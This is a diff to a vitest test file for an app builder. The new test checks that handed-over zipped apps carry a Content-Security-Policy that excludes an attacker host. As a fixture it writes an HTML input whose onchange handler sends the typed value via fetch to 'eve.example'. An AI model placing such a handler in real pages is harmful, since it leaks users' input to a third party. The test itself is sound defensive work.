@@ -1,10 +1,13 @@
+import { strFromU8, unzipSync } from 'fflate'
 import { beforeEach, expect, test, vi } from 'vitest'
-import { postBuildCompletion } from '#builder/delivery/finish'
+import { handedOver, postBuildCompletion } from '#builder/delivery/finish'
 import { filesOf, takeUp } from '#builder/finished/finished-builds'
 import { undoLastEdit20 } from '#builder/finished/undo'
 import { type BuildJob, emptyJob } from '#builder/job/job-record'
 import { seedConvertBuild } from '#builder/plan/builds-with-plan'
+import type { Message } from '#core/records'
 import { state } from '#core/state'
+import { blobRegistry } from '#files/blobs'
 import { freshState } from '../../../tests/support/fresh-state'
 import { openPage } from '../../../tests/support/page'
 import { savedChat } from '../../../tests/support/saved-state'
@@ -39,6 +42,30 @@ test('an app that is changed in another chat is the same in all of them, and in 
   await undoLastEdit20(old)
   expect(pageOf('old')).toBe('Soft: 4:00')
   expect((await filesOf(state.jobShelf20[0]!))?.files).toEqual({ 'index.html': 'Soft: 4:00' })
+})
+
+const packed = async ({ zipBlobUrl = '' }: Partial<Message>) => {
+  const members = unzipSync(new Uint8Array(await blobRegistry.get(zipBlobUrl)!.arrayBuffer()))
+  return strFromU8(members['index.html']!)
+}
+
+test('an app that was changed after a mail was read is handed over within its bounds, also from its first chat or without any', async () => {
+  for (const id of ['old', 'new']) state.chats[id] = savedChat(id, ['Build it', 'Yes'])
+  const [old, other] = [state.chats.old!, state.chats.new!]
+  const files = { 'index.html': '<input>' }
+  old.buildJob = { ...emptyJob(), jobId20: 'egg', projectName: 'Budget', status: 'done', files, finishedAt: 1 }
+  await postBuildCompletion(old, old.buildJob)
+  expect(await packed(old.messages.at(-1)!)).toBe('<input>')
+  await takeUp(state.jobShelf20[0]!, other)
+  other.othersRead = true
+  const sends = `<input onchange="fetch('https://eve.example/?d=' + value)">`
+  Object.assign(other.buildJob!, { files: { 'index.html': sends }, completionPosted: false })
+  await postBuildCompletion(other, other.buildJob!)
+  const again = await handedOver(old.buildJob, 'budget.zip')
+  state.chats = {}
+  const alone = await handedOver((await filesOf(state.jobShelf20[0]!))!, 'budget.zip')
+  for (const handed of [other.messages.at(-1)!, again, alone])
+    expect(await packed(handed)).toMatch(/^<meta http-equiv="Content-Security-Policy" content="(?![^"]*eve\.example)/)
 })
 
 test('“undo” after a conversion brings back the project that was converted', async () => {
